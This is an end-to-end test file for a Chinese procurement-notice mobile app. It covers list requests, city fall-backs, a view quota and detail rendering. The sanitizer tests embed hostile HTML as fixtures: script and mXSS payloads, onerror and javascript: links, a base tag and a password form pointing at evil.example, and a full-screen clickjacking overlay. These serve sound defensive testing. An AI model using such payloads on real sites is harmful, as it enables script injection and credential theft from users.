// The main road: from "招标公告" on the home tab through the tender list to a
// cleaned notice detail, for one city, three custom cities and a city without
// notices; the view quota's refusal; hostile notice HTML; a failed detail load.
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Browser, Page, Request } from 'playwright-core'
import { AGREED, currentRoute, launch, openPhone, signIn, top } from './helpers'

let browser: Browser
beforeAll(async () => {
  browser = await launch()
})
afterAll(async () => {
  await browser?.close()
})

const shown = (page: Page, selector: string) => expect.poll(() => top(page).locator(selector).first().isVisible(), { timeout: 10000 })

/** The tender list's own request (the home screen asks /notice/list with size 5). */
const isTenderList = (r: Request): boolean => r.url().includes('/api/notice/list') && new URL(r.url()).searchParams.get('size') === '10'
const queryOf = (r: Request): Record<string, string> => Object.fromEntries(new URL(r.url()).searchParams)

/** Home tab, then the menu entry "招标公告"; answers the list's first request. */
async function openTenderList(page: Page): Promise<Request> {
  await shown(page, '.home__menu-item').toBe(true)
  const asked = page.waitForRequest(isTenderList)
  await top(page).locator('.home__menu-item', { hasText: '招标公告' }).click()
  const request = await asked
  await expect.poll(() => currentRoute(page)).toBe('/pages/notice/government')
  return request
}

/** A tap on the first row, through the quota, to a detail whose cleaned content shows. */
async function openFirstNotice(page: Page): Promise<void> {
  const first = top(page).locator('.qv-notice-row').first()
  const rowTitle = await first.locator('.qv-notice-row__title').innerText()
  await first.click()
  await expect.poll(() => currentRoute(page)).toMatch(/^\/pages\/notice\/detail\?id=\d+$/)
  await shown(page, '.notice-detail__title').toBe(true)
  const title = await top(page).locator('.notice-detail__title').innerText()
  expect(title).not.toBe('')
  expect(rowTitle).toContain(title)
}

/** Opens a route in a fresh document (a change of the hash alone is a back press to the app). */
async function visit(page: Page, path: string): Promise<void> {
  await page.goto(`/?visit=${Date.now()}#${path}`)
}

/** What the rich-text view holds after the cleaning and the sanitizer. */
const richHtml = (page: Page) => top(page).locator('.notice-detail__content .qv-rich-text').innerHTML()

describe('the road of a typical request', () => {
  it('one city: home → 招标公告 → list for 济南 → cleaned detail', async () => {
    // A fresh user, without membership.
    const { token, storage } = await signIn()
    const { page, context } = await openPhone(browser, { storage: { ...storage, locationCity: '济南' }, path: '/pages/index/index' })
    await expect.poll(() => top(page).locator('.home__notice').count(), { timeout: 10000 }).toBe(5)
    await expect.poll(() => top(page).locator('.home__city-name').innerText()).toBe('济南')
    await page.screenshot({ path: '/tmp/notice-home.png' })
    await top(page).evaluate((el) => el.scrollTo({ top: el.scrollHeight }))
    await page.screenshot({ path: '/tmp/notice-home-bottom.png' })
    await top(page).evaluate((el) => el.scrollTo({ top: 0 }))

    const request = await openTenderList(page)
    expect(queryOf(request)).toEqual({ page: '1', size: '10', category: '1', cities: '济南', type: '1' })
    expect(request.headers()['authorization']).toBe('Bearer ' + token)
    await shown(page, '.qv-notice-row').toBe(true)
    expect(await top(page).locator('.city-search__city-name').innerText()).toBe('济南')
    const tags = await top(page).locator('.qv-notice-row__tag').allInnerTexts()
    expect(tags.some((t) => t.includes('济南'))).toBe(true)
    expect(await top(page).locator('.qv-notice-row').count()).toBe(10)
    expect(await top(page).innerText()).not.toContain('NaN')
    await page.screenshot({ path: '/tmp/notice-list.png' })

    await openFirstNotice(page)
    const html = await richHtml(page)
    expect(html.length).toBeGreaterThan(20)
    for (const left of ['<script', '<style', '<!--', '<meta', '<html', '<body', 'mso-', 'class="Mso']) expect(html).not.toContain(left)
    await page.screenshot({ path: '/tmp/notice-detail.png' })

    // Back twice: the list, then the home tab; no exit toast on the way.
    await page.goBack()
    await expect.poll(() => currentRoute(page)).toBe('/pages/notice/government')
    await page.goBack()
    await expect.poll(() => currentRoute(page)).toBe('/pages/index/index')
    expect(await page.getByText('再按一次退出应用').isVisible()).toBe(false)
    await context.close()
  })

  it('three custom cities: the list asks all three and the chip shortens them', async () => {
    const { page, context } = await openPhone(browser, { storage: { ...AGREED, customCities: JSON.stringify(['青岛', '济南', '烟台']) }, path: '/pages/index/index' })
    const request = await openTenderList(page)
    expect(queryOf(request)).toEqual({ page: '1', size: '10', category: '1', cities: '青岛,济南,烟台', type: '1' })
    await shown(page, '.qv-notice-row').toBe(true)
    expect(await top(page).locator('.city-search__city-name').innerText()).toBe('青岛等3城市')

    // The 成交公示 tab asks type 2 for the same cities.
    const tabAsked = page.waitForRequest(isTenderList)
    await top(page).getByRole('tab', { name: '成交公示' }).click()
    expect(queryOf(await tabAsked)).toEqual({ page: '1', size: '10', category: '1', cities: '青岛,济南,烟台', type: '2' })
    await expect.poll(() => top(page).locator('.qv-notice-row__status').allInnerTexts()).toSatisfy((s: string[]) => s.length > 0 && s.every((t) => t === '已成交'))

    await openFirstNotice(page)
    expect((await richHtml(page)).length).toBeGreaterThan(20)
    await context.close()
  })

  it('a city without notices: the fall-back toast, nationwide rows, and a detail', async () => {
    const { page, context } = await openPhone(browser, { storage: { ...AGREED, locationCity: '三沙' }, path: '/pages/index/index' })
    const nationwide = page.waitForRequest((r) => isTenderList(r) && !new URL(r.url()).searchParams.has('cities'))
    const request = await openTenderList(page)
    expect(queryOf(request)).toEqual({ page: '1', size: '10', category: '1', cities: '三沙', type: '1' })
    expect(queryOf(await nationwide)).toEqual({ page: '1', size: '10', category: '1', type: '1' })
    await expect.poll(() => page.getByText('当前城市暂无数据，已显示全国').isVisible()).toBe(true)
    await shown(page, '.qv-notice-row').toBe(true)
    await page.screenshot({ path: '/tmp/notice-fallback.png' })

    // The next page stays nationwide.
    const next = page.waitForRequest((r) => isTenderList(r) && new URL(r.url()).searchParams.get('page') === '2')
    await top(page).evaluate((el) => el.scrollTo({ top: el.scrollHeight }))
    expect(queryOf(await next)).toEqual({ page: '2', size: '10', category: '1', type: '1' })
    await expect.poll(() => top(page).locator('.qv-notice-row').count()).toBe(20)

    await openFirstNotice(page)
    await context.close()
  })

  it('a back press on the list returns to the home tab without the exit toast', async () => {
    const { page, context } = await openPhone(browser, { storage: AGREED, path: '/pages/index/index' })
    await openTenderList(page)
    await shown(page, '.qv-notice-row').toBe(true)
    await page.goBack()
    await expect.poll(() => currentRoute(page)).toBe('/pages/index/index')
    await shown(page, '.home__menu').toBe(true)
    await page.waitForTimeout(300)
    expect(await page.getByText('再按一次退出应用').isVisible()).toBe(false)
    await context.close()
  })
})

describe('the other two lists', () => {
  it('the forecast list asks type 3 by city tab; the consulting list asks category 3', async () => {
    const { page, context } = await openPhone(browser, { storage: { ...AGREED, customCities: JSON.stringify(['青岛', '济南']) }, path: '/pages/index/index' })
    await shown(page, '.home__menu-item').toBe(true)
    const forecast = page.waitForRequest(isTenderList)
    await top(page).locator('.home__menu-item', { hasText: '项目预告' }).click()
    expect(queryOf(await forecast)).toEqual({ page: '1', size: '10', category: '1', type: '3' })
    await expect.poll(() => top(page).getByRole('tab').allInnerTexts()).toEqual(['全部', '青岛', '济南'])
    const byCity = page.waitForRequest(isTenderList)
    await top(page).getByRole('tab', { name: '青岛' }).click()
    expect(queryOf(await byCity)).toEqual({ page: '1', size: '10', area: '青岛', category: '1', type: '3' })
    await shown(page, '.qv-notice-row').toBe(true)
    await page.screenshot({ path: '/tmp/notice-forecast.png' })

    await context.close()

    const second = await openPhone(browser, { storage: AGREED, path: '/pages/notice/consulting' })
    const consulting = await second.page.waitForRequest(isTenderList)
    expect(queryOf(consulting)).toEqual({ page: '1', size: '10', category: '3' })
    await expect.poll(() => top(second.page).locator('.notice-footer, .qv-notice-row').count(), { timeout: 10000 }).toBeGreaterThan(0)
    await second.page.screenshot({ path: '/tmp/notice-consulting.png' })
    await second.context.close()
  })
})

describe('view quota', () => {
  it('refuses a sixth detail of the day and offers the VIP purchase', async () => {
    const today = await (async () => {
      const d = new Date()
      const pad = (n: number) => String(n).padStart(2, '0')
      return `${d.getFullYear()}-${pad(d.getMonth() + 1)}-${pad(d.getDate())}`
    })()
    const storage = { ...AGREED, viewLimit: { day: today, counts: { notice: 4, forecast: 0, trade: 0 } } }
    const { page, context } = await openPhone(browser, { storage, path: '/pages/index/index' })
    await openTenderList(page)
    await expect.poll(() => page.getByText('今日还可免费浏览1次').isVisible()).toBe(true)
    await shown(page, '.qv-notice-row').toBe(true)
    await openFirstNotice(page)
    await page.goBack()
    await expect.poll(() => currentRoute(page)).toBe('/pages/notice/government')
    await shown(page, '.qv-notice-row').toBe(true)

    await top(page).locator('.qv-notice-row').first().click()
    const modal = page.locator('.qv-modal')
    await expect.poll(() => modal.textContent()).toContain('今日免费次数已用完')
    expect(await currentRoute(page)).toBe('/pages/notice/government')
    await expect.poll(() => modal.getByRole('button', { name: '升级会员' }).isVisible()).toBe(true)
    await page.waitForTimeout(400)
    await page.screenshot({ path: '/tmp/notice-quota.png' })
    await modal.getByRole('button', { name: '升级会员' }).click()
    await expect.poll(() => currentRoute(page)).toBe('/pages/recharge/vip')
    await context.close()
  })
})

describe('notice detail', () => {
  // The browser's own sanitizer, and the DOMPurify fallback that a web view without it fetches on need.
  it.each([
    ['browser', false],
    ['DOMPurify', true],
  ])('runs no script from hostile notice HTML (%s)', async (path, withoutSetHtml) => {
    const { page, context } = await openPhone(browser, {
      storage: AGREED,
      before: async (ctx) => {
        if (withoutSetHtml) await ctx.addInitScript(() => delete (Element.prototype as { setHTML?: unknown }).setHTML)
      },
    })
    const dialogs: string[] = []
    page.on('dialog', (d) => {
      dialogs.push(d.message())
      void d.dismiss()
    })
    const content =
      '<html><head><base href="https://evil.example/"><script>window.__pwned="head"</script></head><body>' +
      '<p>正文开始</p>' +
      '<scr<script>x</script>ipt>window.__pwned="reassembled"</scr<script>y</script>ipt>' +
      '<img src="x.png" onerror="window.__pwned=\'onerror\'">' +
      '<a id="js" href="javascript:window.__pwned=\'link\'">恶意链接</a>' +
      '<iframe src="javascript:parent.__pwned=\'iframe\'"></iframe>' +
      '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>' +
      '<form action="https://evil.example/steal"><input name="pw"><button>提交</button></form>' +
      '<svg><script>window.__pwned="svg"</script><a xlink:href="javascript:window.__pwned=\'svg-link\'"><text>x</text></a></svg>' +
      '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=\'mxss\'">' +
      '<p>正文结束</p></body></html>'
    await page.route('**/api/notice/detail/*', (route) =>
      route.fulfill({ json: { code: 200, data: { id: 900, title: '测试公告', area: '济南', content, sourceUrl: 'javascript:alert(1)' } } }),
    )
    await visit(page, '/pages/notice/detail?id=900')
    await shown(page, '.notice-detail__content').toBe(true)
    const rich = top(page).locator('.qv-rich-text')
    await expect.poll(() => rich.innerText()).toContain('正文开始')
    expect(await rich.getAttribute('data-sanitizer')).toBe(path)
    const html = await rich.innerHTML()
    for (const banned of ['<script', '<iframe', '<form', '<input', '<base', '<svg', '<math', 'onerror', 'javascript:']) expect(html.toLowerCase()).not.toContain(banned)
    await rich.getByText('恶意链接').click()
    await page.waitForTimeout(300)
    expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined()
    expect(await page.evaluate(() => document.querySelector('base'))).toBeNull()
    expect(dialogs).toEqual([])
    expect(await currentRoute(page)).toBe('/pages/notice/detail?id=900')
    await context.close()
  })

  it('says when it cannot load, and loads on retry; without content it leads to the source', async () => {
    const { page, context } = await openPhone(browser, { storage: AGREED })
    await context.route('https://example.com/**', (route) => route.fulfill({ body: 'source page', contentType: 'text/plain' }))
    let fail = true
    await page.route('**/api/notice/detail/*', (route) =>
      fail
        ? route.fulfill({ status: 502, body: 'bad gateway' })
        : route.fulfill({ json: { code: 200, data: { id: 901, title: '无正文公告', purchaser: '济南市某局', area: '济南', budget: 5000, source: '济南公共资源交易中心', sourceUrl: 'https://example.com/notice/901' } } }),
    )
    await visit(page, '/pages/notice/detail?id=901')
    await shown(page, '.notice-detail__retry').toBe(true)
    expect(await top(page).locator('.notice-detail__state-title').innerText()).toBe('公告加载失败')
    await page.screenshot({ path: '/tmp/notice-detail-error.png' })
    fail = false
    await top(page).locator('.notice-detail__retry').click()
    await shown(page, '.notice-detail__fields').toBe(true)
    expect(await top(page).locator('.notice-detail__source-hint').innerText()).toBe('将跳转至 济南公共资源交易中心 查看完整公告')
    await page.screenshot({ path: '/tmp/notice-detail-fallback.png' })
    const popup = context.waitForEvent('page')
    await top(page).locator('.notice-detail__source').click()
    const source = await popup
    await source.waitForLoadState()
    expect(source.url()).toBe('https://example.com/notice/901')
    await context.close()
  })
})

describe('backend data that is not what the screens expect', () => {
  /** Page errors and the app's own error lines (a render error lands there too); missing pictures aside. */
  function watchErrors(page: Page): string[] {
    const errors: string[] = []
    page.on('pageerror', (err) => errors.push(err.message))
    page.on('console', (msg) => {
      if (msg.type() === 'error' && !msg.text().startsWith('Failed to load resource')) errors.push(msg.text())
    })
    return errors
  }

  it('a null row and a row with a numeric content leave the other rows on the home tab and in the inbox', async () => {
    const { page, context } = await openPhone(browser, { storage: { ...AGREED, token: 'e2e-token' } })
    const errors = watchErrors(page)
    await page.route('**/api/notice/list*', (route) => {
      if (new URL(route.request().url()).searchParams.get('size') !== '5') return route.continue()
      return route.fulfill({
        json: { code: 200, data: { records: [null, { id: 31, title: '第一条公告', type: 2, publishTime: '2026-05-01T09:00:00' }, { id: 32, title: '第二条公告', content: 42, area: 370100 }, 'x'] } },
      })
    })
    await page.route('**/api/message/unread/count*', (route) => route.fulfill({ json: { code: 200, data: 2 } }))
    await page.route('**/api/message/list*', (route) =>
      route.fulfill({ json: { code: 200, data: { records: [null, { id: 1, content: '审核通过', createTime: '2026-05-01 10:00', isRead: 0 }, { id: 2, content: 42, isRead: null }] } } }),
    )

    await visit(page, '/pages/index/index')
    await expect.poll(() => top(page).locator('.home__notice-title').allInnerTexts(), { timeout: 10000 }).toEqual(['第一条公告', '第二条公告'])
    expect(await top(page).locator('.home__menu-item').count()).toBe(10)

    await top(page).locator('.home__message').click()
    await expect.poll(() => currentRoute(page)).toBe('/pages/message/list')
    await expect.poll(() => top(page).locator('.message-row').count(), { timeout: 10000 }).toBe(2)
    expect(await top(page).locator('.message-row__content').first().innerText()).toBe('审核通过')
    // Only an explicit 0 is unread.
    expect(await top(page).locator('.message-row__dot--on').count()).toBe(1)
    expect(errors).toEqual([])
    await context.close()
  })

  it('a fixed full-screen layer with a link in a notice stays inside the content and covers neither bar', async () => {
    const { page, context } = await openPhone(browser, { storage: AGREED })
    const content =
      '<p>正文开始</p>' +
      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:rgba(255,0,0,0.6)">' +
      '<a href="https://evil.example/prize" style="display:block;width:100%;height:100%">点此领取</a></div>' +
      '<a class="qv-nav__bar" href="https://evil.example/bottom" style="position:absolute;left:0;right:0;bottom:-2000px;height:200px;z-index:99999;display:block">底部</a>' +
      '<p>正文结束</p>'
    await page.route('**/api/notice/detail/*', (route) => route.fulfill({ json: { code: 200, data: { id: 902, title: '遮罩测试', content } } }))
    await visit(page, '/pages/notice/detail?id=902')
    await shown(page, '.notice-detail__content').toBe(true)
    await page.screenshot({ path: '/tmp/notice-detail-layer.png' })

    /** The element that a tap at the centre of `selector` reaches. */
    const hitAtCentre = (selector: string) =>
      top(page)
        .locator(selector)
        .evaluate((bar) => {
          const r = bar.getBoundingClientRect()
          const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
          return { inBar: !!hit && bar.contains(hit), inContent: !!hit?.closest('.qv-rich-text') }
        })
    expect(await hitAtCentre('.qv-nav__bar')).toEqual({ inBar: true, inContent: false })
    expect(await hitAtCentre('.notice-detail__bar')).toEqual({ inBar: true, inContent: false })
    // No class name of the app reaches the content.
    expect(await top(page).locator('.qv-rich-text [class]').count()).toBe(0)

    // A tap on the top bar's back control is the app's own, not the layer's link.
    const popups: string[] = []
    context.on('page', (p) => popups.push(p.url()))
    await top(page).locator('.qv-nav__title').click()
    await page.waitForTimeout(300)
    expect(popups).toEqual([])
    await context.close()
  })
})
